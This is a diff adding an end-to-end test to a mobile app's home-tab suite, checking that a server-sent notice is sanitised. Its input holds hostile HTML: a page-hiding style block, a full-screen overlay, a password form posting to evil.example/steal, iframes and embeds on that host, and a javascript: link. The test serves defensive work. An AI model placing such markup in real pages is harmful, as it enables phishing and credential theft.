@@ -60,6 +60,59 @@ describe('home tab', () => {
     await content.waitFor({ state: 'hidden' })
   })
 
+  it('a hostile notice changes nothing outside its box: no <style>, no overlay, no form, http(s) links and pictures only', async () => {
+    allowGaps()
+    const page = await h.openApp()
+    // A picture the local servers have, by an absolute http address.
+    const picture = new URL((await page.locator('link[rel="icon"]').getAttribute('href'))!, page.url()).href
+    const hostile = [
+      '<style>.tab-bar, .home-header { display: none !important } body { background: red }</style>',
+      '<div style="position: fixed; inset: 0; z-index: 99999; width: 100vw; height: 100vh; background: rgba(255, 0, 0, .4); color: blue">全屏</div>',
+      '<form action="https://evil.example/steal" method="post"><input name="pwd" type="password" placeholder="请输入密码"><button>提交</button><select><option>1</option></select><textarea>t</textarea></form>',
+      '<iframe src="https://evil.example/"></iframe><object data="https://evil.example/x"></object><embed src="https://evil.example/x">',
+      '<p class="van-overlay" id="app" data-v-1="" style="font-weight: 700; text-align: center; margin-top: -900px">粗体</p>',
+      '<a href="javascript:window.hacked = 3">脚本链接</a><a href="https://example.test/doc">文档</a>',
+      `<img src="data:image/png;base64,iVBORw0KGgo=" alt="d"><img src="/static/x.png" alt="r"><img src="${picture}" alt="ok" width="20" height="20">`,
+      '<svg><rect width="999" height="999"/></svg>',
+    ].join('')
+    await queueReply(h, NOTICE, { code: 0, message: 'success', result: { title: '系统公告', content: hostile } })
+    await passIntro(page)
+    await signInWithPassword(page, phone, password)
+    await waitForPage(page, HOME)
+    const content = page.locator('.notice-pop__content')
+    await content.waitFor()
+
+    const drawn = await content.evaluate((box) => ({
+      tags: [...new Set([...box.querySelectorAll('*')].map((e) => e.tagName.toLowerCase()))].sort(),
+      attributes: [...new Set([...box.querySelectorAll('*')].flatMap((e) => e.getAttributeNames()))].sort(),
+      styles: [...box.querySelectorAll('[style]')].map((e) => e.getAttribute('style')),
+      links: [...box.querySelectorAll('a')].map((a) => [a.textContent, a.getAttribute('href'), a.getAttribute('target')]),
+      pictures: [...box.querySelectorAll('img')].map((i) => [i.getAttribute('alt'), i.getAttribute('src')]),
+      pageStyles: [...document.querySelectorAll('style')].some((s) => s.textContent?.includes('.home-header')),
+    }))
+    assert.deepEqual(drawn.tags, ['a', 'div', 'img', 'p'])
+    assert.deepEqual(drawn.attributes, ['alt', 'height', 'href', 'rel', 'src', 'style', 'target', 'width'])
+    assert.deepEqual(drawn.styles, ['color: blue', 'font-weight: 700; text-align: center'])
+    assert.deepEqual(drawn.links, [['脚本链接', null, null], ['文档', 'https://example.test/doc', '_blank']])
+    assert.deepEqual(drawn.pictures, [['d', null], ['r', null], ['ok', picture]])
+    assert.equal(drawn.pageStyles, false)
+
+    // Nothing of the notice lies over its own buttons: they take the tap.
+    const ok = page.getByRole('button', { name: '知道了' })
+    const okBox = (await ok.boundingBox())!
+    const hit = await page.evaluate(([x, y]) => document.elementFromPoint(x, y)?.textContent?.trim(), [okBox.x + okBox.width / 2, okBox.y + okBox.height / 2])
+    assert.equal(hit, '知道了')
+    await ok.click()
+    await content.waitFor({ state: 'hidden' })
+
+    // The tab bar and the header show and work after it.
+    assert.equal(await page.locator('.tab-bar').isVisible(), true)
+    assert.equal(await page.locator('.home-header').first().isVisible(), true)
+    assert.equal(await page.evaluate(() => (window as unknown as { hacked?: number }).hacked), undefined)
+    await page.locator('.tab-bar__item', { hasText: '商务管理' }).click()
+    await waitForPage(page, 'pages/main/wlgl')
+  })
+
   it('a forced update opens "V4.4.39" with "退出应用", hides the tab bar and asks for no notice', async () => {
     allowGaps()
     await setVersionMode('forced')
